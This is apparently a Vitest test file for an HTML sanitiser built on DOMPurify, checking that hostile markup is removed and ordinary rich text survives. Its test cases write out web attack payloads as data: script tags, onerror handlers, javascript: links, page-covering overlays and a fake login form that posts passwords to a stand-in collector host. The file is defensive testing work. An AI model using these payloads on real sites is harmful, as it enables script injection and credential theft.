// @vitest-environment jsdom
import DOMPurify from 'dompurify';
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './richText';

/**
 * Parses the sanitised string into a div that never joins the document, so the assertions query
 * elements and attributes as a browser would build them instead of matching text.
 */
function drawn(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

/**
 * A well-formed https address, so it passes the scheme test `WEB_URL`. Where a payload carrying it
 * must vanish, the tag list, the attribute list or the style rules have to do the work, not the
 * URL check.
 */
const EVIL = 'https://collect.example.com/login';

// Each payload, the selectors that must find nothing in what is drawn, and the ones that must find something.
const cases: [name: string, html: string, gone: string[], kept: string[]][] = [
  ['a style element after the first element', '<p>文</p><style>.pm-navbar{display:none}</style>', ['style'], ['p']],
  [
    'a fixed full-screen overlay',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">遮</div>',
    ['[style*="position"]', '[style*="top"]', '[style*="width"]', '[style*="height"]', '[style*="z-index"]'],
    ['div[style*="background-color"]'],
  ],
  [
    'offsets, margins and transforms that move content over the bar',
    '<p style="position:relative;top:-60px;margin-top:-500px;transform:translateY(-100px);inset:0">移</p>',
    ['[style]'],
    ['p'],
  ],
  ['a property name hidden by a CSS escape', '<div style="posit\\69 on: fixed; z-ind\\65 x: 9">遮</div>', ['[style]'], ['div']],
  [
    'font sizes beyond the content',
    '<span style="font-size:5000px">a</span><span style="font-size:40vw">b</span><span style="font-size:calc(100vh)">c</span><span style="font-size:90em">d</span>',
    ['[style]'],
    ['span'],
  ],
  ['a picture behind a shorthand', `<p style="background:url(${EVIL}) #fff">文</p>`, ['[style*="url"]'], ['p[style*="background-color"]']],
  [
    'a form that posts what is typed',
    `<form action="${EVIL}" method="post"><p>请重新登录</p><input name="phone"><input type="password" name="pw">` +
      `<select><option>1</option></select><textarea></textarea><button formaction="${EVIL}">登录</button></form>`,
    ['form', 'input', 'select', 'textarea', 'button', '[action]', '[formaction]'],
    ['p'],
  ],
  [
    'links inside SVG',
    `<svg width="300" height="60"><a xlink:href="${EVIL}"><text x="0" y="20">详情</text></a><a href="${EVIL}"><rect width="300" height="60"/></a></svg>`,
    ['svg', 'a', 'text', 'rect'],
    [],
  ],
  [
    'an image map',
    `<img src="https://cdn.example.com/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,300" href="${EVIL}"></map>`,
    ['map', 'area', '[usemap]'],
    ['img[src="https://cdn.example.com/m.png"]'],
  ],
  [
    'an http(s) link',
    '<a href="https://example.com/a" target="_self" rel="opener">甲</a><a href="http://example.com/b">乙</a>',
    ['[target="_self"]', '[rel="opener"]'],
    [
      'a[href="https://example.com/a"][target="_blank"][rel="noopener noreferrer"]',
      'a[href="http://example.com/b"][target="_blank"][rel="noopener noreferrer"]',
    ],
  ],
  [
    'links that are not http(s)',
    '<a href="javascript:alert(1)">a</a><a href="/pages/index/main">b</a><a href="#/pages/my/my">c</a>' +
      '<a href="//example.com/">d</a><a href="mailto:x@example.com">e</a><a href="data:text/html,x">f</a><a href="tel:10086">g</a>',
    ['a[href]', 'a[target]'],
    ['a'],
  ],
  [
    'pictures and videos from http(s)',
    '<img src="https://cdn.example.com/a.jpg" alt="图" width="320">' +
      '<video src="https://cdn.example.com/v.mp4" poster="https://cdn.example.com/p.jpg" controls></video>' +
      '<video controls><source src="http://cdn.example.com/v.webm" type="video/webm"></video>',
    [],
    [
      'img[src="https://cdn.example.com/a.jpg"][loading="lazy"][alt="图"][width="320"]',
      'video[src="https://cdn.example.com/v.mp4"][poster="https://cdn.example.com/p.jpg"][controls]',
      'source[src="http://cdn.example.com/v.webm"]',
    ],
  ],
  [
    'sources that are not http(s)',
    '<img src="data:image/svg+xml,%3Csvg%2F%3E"><img src="/static/x.png"><img srcset="https://cdn.example.com/b.jpg 2x">' +
      '<video src="blob:http://app/1" poster="javascript:1"></video>',
    ['[src]', '[srcset]', '[poster]'],
    ['img', 'video'],
  ],
  [
    'class and id names of the app',
    '<div class="van-overlay pm-page" id="app">遮</div>',
    ['[class]', '[id]'],
    ['div'],
  ],
  [
    'what runs, frames, reloads or lays over the page',
    '<img src="https://cdn.example.com/a.jpg" onerror="alert(1)"><script>alert(1)</script>' +
      `<iframe src="${EVIL}"></iframe><meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}">` +
      `<link rel="stylesheet" href="${EVIL}"><dialog open>框</dialog><div popover>弹</div><object data="${EVIL}"></object>`,
    ['[onerror]', 'script', 'iframe', 'meta', 'base', 'link', 'dialog', '[popover]', 'object'],
    ['img', 'div'],
  ],
  [
    'plain rich text',
    '<h3>标题</h3><p><strong>粗</strong><em>斜</em><u>线</u><br></p><ol><li>一</li></ol><blockquote>引</blockquote><hr>' +
      '<table><tbody><tr><td colspan="2" align="center">格</td></tr></tbody></table><p><font color="red" size="5">字</font></p>',
    [],
    ['h3', 'strong', 'em', 'u', 'br', 'ol li', 'blockquote', 'hr', 'td[colspan="2"][align="center"]', 'font[color="red"][size="5"]'],
  ],
];

describe('sanitizeHtml', () => {
  // The first tuple member fills `%s` in the title, so a new payload needs only a new row in
  // `cases`.
  it.each(cases)('%s', (_name, html, gone, kept) => {
    const box = drawn(html);
    // One surviving match anywhere in the box fails the row. For the oversized fonts `[style]`
    // must find nothing: 5000px is over the 72 cap and 90em over 4.5, while `40vw` and
    // `calc(100vh)` do not fit the number-and-unit pattern, so no declaration is left and the hook
    // drops the attribute.
    for (const selector of gone) expect(box.querySelector(selector), `${selector} survived`).toBeNull();
    // Without this half, a sanitiser that returned an empty string would pass every row. The SVG
    // row lists nothing here because its whole tree is expected to go.
    for (const selector of kept) expect(box.querySelector(selector), `${selector} was lost`).not.toBeNull();
  });

  it('keeps the text styles, as the CSS parser reads them', () => {
    // Five declarations have an entry in `STYLE_RULES`; `position` has none, so it is never read
    // back from the probe element and cannot reach the output.
    const p = drawn(
      '<p style="color:#c00;background-color:rgb(255,255,0);text-align:center;font-weight:bold;font-size:18px;position:absolute">文</p>',
    ).querySelector('p');
    // The parser normalises colours: `#c00` is short for `#cc0000`, and cc is 204.
    expect(p?.style.color).toBe('rgb(204, 0, 0)');
    expect(p?.style.backgroundColor).toBe('rgb(255, 255, 0)');
    expect(p?.style.textAlign).toBe('center');
    expect(p?.style.fontWeight).toBe('bold');
    // 18 is under the cap of 72 for px, so the size passes `fontSizeFits` unchanged.
    expect(p?.style.fontSize).toBe('18px');
    // A property that is not set reads as an empty string. Were the paragraph itself missing,
    // `p?.` would give undefined and this would still fail.
    expect(p?.style.position).toBe('');
  });

  it('keeps the text of what it drops', () => {
    // The two cases lose different things: the form element is unwrapped around its paragraph,
    // while the anchor stays and loses only its `href`. Both texts therefore remain, joined
    // without a space because the elements are adjacent.
    expect(drawn(`<form action="${EVIL}"><p>请重新登录</p></form><a href="javascript:1">联系我们</a>`).textContent).toBe(
      '请重新登录联系我们',
    );
  });

  // The hook that adds `target` and `rel` is registered on a separate instance made by
  // `DOMPurify()`. Registered on the imported default, it would change the result of any other
  // code that sanitises with that default.
  it('leaves the shared DOMPurify instance as it was', () => {
    // Runs the module's own configuration first, so that anything it left behind would show in the
    // next call.
    sanitizeHtml('<a href="https://example.com/">a</a>');
    // The link comes back without `target` or `rel`, which shows that the hook did not run here.
    expect(DOMPurify.sanitize('<a href="https://example.com/">a</a>')).toBe('<a href="https://example.com/">a</a>');
  });
});

describe('sanitizeHtml with videos only from one address', () => {
  // Written without a trailing slash, because `videoSourceAllowed` adds one before it compares
  // prefixes.
  const BUCKET = 'https://bucket.example.com';
  const only = { videosFrom: BUCKET };

  // A video may name its file on itself or on a `source` child, and the hook checks both tags, so
  // both forms are covered.
  it.each([
    ['a video of the bucket', `<video src="${BUCKET}/dailyCircle/v.mp4" controls></video>`, ['video[src]']],
    ['a source of the bucket', `<video controls><source src="${BUCKET}/dailyCircle/v.webm"></video>`, ['source[src]']],
  ])('keeps %s', (_name, html, kept) => {
    const box = document.createElement('div');
    // `drawn` takes no options, so the box is built by hand here.
    box.innerHTML = sanitizeHtml(html, only);
    for (const selector of kept) expect(box.querySelector(selector), `${selector} was lost`).not.toBeNull();
  });

  // Each address is http(s) and would survive without `videosFrom`. The second begins with the
  // whole bucket address but continues with a dot where the slash must stand; the third already
  // differs at the scheme.
  it.each([
    ['another host', 'https://cdn.example.com/v.mp4'],
    ['a host that only begins like the bucket', 'https://bucket.example.com.evil.example/v.mp4'],
    ['plain http of the bucket', 'http://bucket.example.com/v.mp4'],
  ])('drops the sources of %s', (_name, src) => {
    const box = document.createElement('div');
    // Both forms stand in one string, so a check that covered only `VIDEO` or only `SOURCE` would
    // leave a `src` behind.
    box.innerHTML = sanitizeHtml(`<video src="${src}"></video><video><source src="${src}"></video>`, only);
    // The elements themselves must stay. Otherwise the next check would also pass on output that
    // had lost the videos altogether.
    expect(box.querySelectorAll('video')).toHaveLength(2);
    expect(box.querySelector('[src]')).toBeNull();
  });

  // Empty and undefined mean opposite things: undefined lifts the restriction, an empty string
  // refuses every source. A missing setting passed on as an empty string thus closes the door.
  it('keeps no video source at all when no address is configured', () => {
    // The exact string also shows that no empty `src` attribute is left on the element.
    expect(sanitizeHtml(`<video src="${BUCKET}/v.mp4"></video>`, { videosFrom: '' })).toBe('<video></video>');
  });

  // The hook reads its options from the module variable `current`, which `withOptions` sets for
  // one call and resets in `finally`.
  it('leaves the next call without the restriction', () => {
    sanitizeHtml('<p>x</p>', only);
    // This host is not the bucket, so the address would be missing if the options of the call
    // before were still in force.
    expect(sanitizeHtml('<video src="https://cdn.example.com/v.mp4"></video>')).toContain('src="https://cdn.example.com/v.mp4"');
  });
});
